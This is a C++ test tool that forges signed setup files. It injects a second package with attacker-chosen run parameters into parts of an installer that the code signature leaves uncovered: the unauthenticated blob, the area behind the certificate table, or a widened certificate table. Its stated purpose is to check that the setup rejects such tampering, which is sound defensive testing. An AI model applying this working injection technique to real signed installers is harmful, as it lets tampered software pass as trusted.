// Test tool: forges a signed setup file the way an attacker would, to show
// that the setup refuses what its signature does not cover.
//
//   package_inject IN OUT blob|behind|widened PARAMETERS
//
// IN is a signed setup file. The tool writes a second package (a container
// and a trailer, whose setup items run the genuine packed files with
// PARAMETERS) into a place the signature does not cover:
//   blob     into the unauthenticated blob that `osslsigncode sign
//            -addUnauthenticatedBlob` put into the signature; no signed byte
//            and no length changes, so the signature still verifies;
//   behind   appended behind the certificate table;
//   widened  appended behind it, with the table's size in the security
//            directory (and its WIN_CERTIFICATE length) stretched over it.
// The forged package's checksum covers the file as written, so a setup that
// takes its trailer runs it.
#include <algorithm>
#include <cstdint>
#include <cstring>
#include <fstream>
#include <iostream>
#include <iterator>
#include <string>
#include <vector>

#include "package/certificate_table.h"
#include "package/checksum.h"
#include "package/container.h"
#include "package/package_reader.h"
#include "package/package_writer.h"
#include "package/trailer.h"

namespace {

using namespace setup::package;
using Bytes = std::vector<std::uint8_t>;

int Fail(const std::string& message) {
  std::cerr << "package_inject: " << message << "\n";
  return 1;
}

void Put32(Bytes& out, std::size_t at, std::uint32_t v) {
  for (int i = 0; i < 4; ++i) out[at + i] = static_cast<std::uint8_t>(v >> (8 * i));
}

template <typename T>
void AppendRecord(Bytes& out, const T& record) {
  const auto* p = reinterpret_cast<const std::uint8_t*>(&record);
  out.insert(out.end(), p, p + sizeof(T));
}

// The container and trailer of a package whose container starts at
// `containerStart` in `file`, written there; its checksum covers `file` as
// it then stands. Returns the offset just past the trailer.
std::size_t WritePackageAt(Bytes& file, std::size_t containerStart, const Package& genuine, const std::string& parameters) {
  const PackageSettings& settings = BuiltInSettings();
  PackageHeader header = genuine.header;
  const std::size_t count = genuine.files.size();
  header.FileTableOffset = static_cast<std::int32_t>(containerStart);
  header.SetupTableOffset = static_cast<std::int32_t>(containerStart + count * sizeof(TFilesEntry));
  header.SetupTableSize = static_cast<std::int32_t>(count * sizeof(SetupRecord));
  header.PictureOffset = 0;
  header.PictureSize = 0;
  Bytes headerData;
  for (const TFilesEntry& entry : genuine.files) AppendRecord(headerData, entry);  // the genuine packed data
  for (SetupRecord item : genuine.items) {
    item.Parameters.assign(parameters);
    AppendRecord(headerData, item);
  }
  AppendRecord(headerData, header);
  const Bytes container = EncryptContainer(Bzip2Compress(headerData), settings.containerKeyText, settings.containerVector);

  const std::size_t trailerEnd = containerStart + container.size() + kTrailerSize;
  if (file.size() < trailerEnd) file.resize(trailerEnd, 0);
  std::copy(container.begin(), container.end(), file.begin() + static_cast<std::ptrdiff_t>(containerStart));
  const std::size_t trailer = trailerEnd - kTrailerSize;
  Put32(file, trailer, MaskTrailerWord(static_cast<std::uint32_t>(container.size()), settings));
  const std::uint32_t crc = PackageChecksum(0, std::span(file).subspan(kChecksumStart, trailer + 4 - kChecksumStart));
  Put32(file, trailer + 4, MaskTrailerWord(crc, settings));
  const auto marker = PackageMarker();
  std::copy(marker.begin(), marker.end(), file.begin() + static_cast<std::ptrdiff_t>(trailer + 8));
  return trailerEnd;
}

}  // namespace

int main(int argc, char** argv) {
  if (argc != 5) return Fail("usage: package_inject IN OUT blob|behind|widened PARAMETERS");
  std::ifstream in(argv[1], std::ios::binary);
  Bytes file{std::istreambuf_iterator<char>(in), std::istreambuf_iterator<char>()};
  const std::string mode = argv[3], parameters = argv[4];
  if (parameters.size() > 255) return Fail("parameters longer than 255 bytes");

  const LoadResult genuine = ReadPackage(file, BuiltInSettings());
  if (genuine.failure != LoadFailure::None) return Fail("cannot read the genuine package: " + genuine.detail);
  const auto table = FindCertificateTable(file);
  if (!table || !table->EndsFile(file.size())) return Fail("not a signed setup file");

  if (mode == "blob") {
    const std::string begin = "---BEGIN_BLOB---", end = "---END_BLOB---";
    const auto tableStart = file.begin() + static_cast<std::ptrdiff_t>(table->offset);
    const auto at = std::search(tableStart, file.end(), begin.begin(), begin.end());
    const auto stop = std::search(tableStart, file.end(), end.begin(), end.end());
    if (at == file.end() || stop == file.end()) return Fail("the signature holds no unauthenticated blob");
    const auto start = static_cast<std::size_t>(at - file.begin()) + begin.size();
    const auto room = static_cast<std::size_t>(stop - file.begin());
    if (WritePackageAt(file, start, genuine.package, parameters) > room)
      return Fail("the forged package does not fit into the blob");
  } else if (mode == "behind" || mode == "widened") {
    const std::size_t tableEnd = file.size();
    WritePackageAt(file, tableEnd, genuine.package, parameters);
    if (mode == "widened") {
      file.resize((file.size() + 7) / 8 * 8, 0);
      const std::uint32_t size = static_cast<std::uint32_t>(file.size() - table->offset);
      const std::uint32_t pe = file[0x3C] | file[0x3D] << 8 | file[0x3E] << 16 | static_cast<std::uint32_t>(file[0x3F]) << 24;
      const std::uint16_t magic = static_cast<std::uint16_t>(file[pe + 24] | file[pe + 25] << 8);
      const std::size_t directory = pe + 24 + (magic == 0x10B ? 96 : 112) + 8 * 4;
      Put32(file, directory + 4, size);
      Put32(file, static_cast<std::size_t>(table->offset), size);  // WIN_CERTIFICATE dwLength
    }
  } else {
    return Fail("unknown mode " + mode);
  }

  std::ofstream out(argv[2], std::ios::binary | std::ios::trunc);
  out.write(reinterpret_cast<const char*>(file.data()), static_cast<std::streamsize>(file.size()));
  return out ? 0 : Fail(std::string("cannot write ") + argv[2]);
}
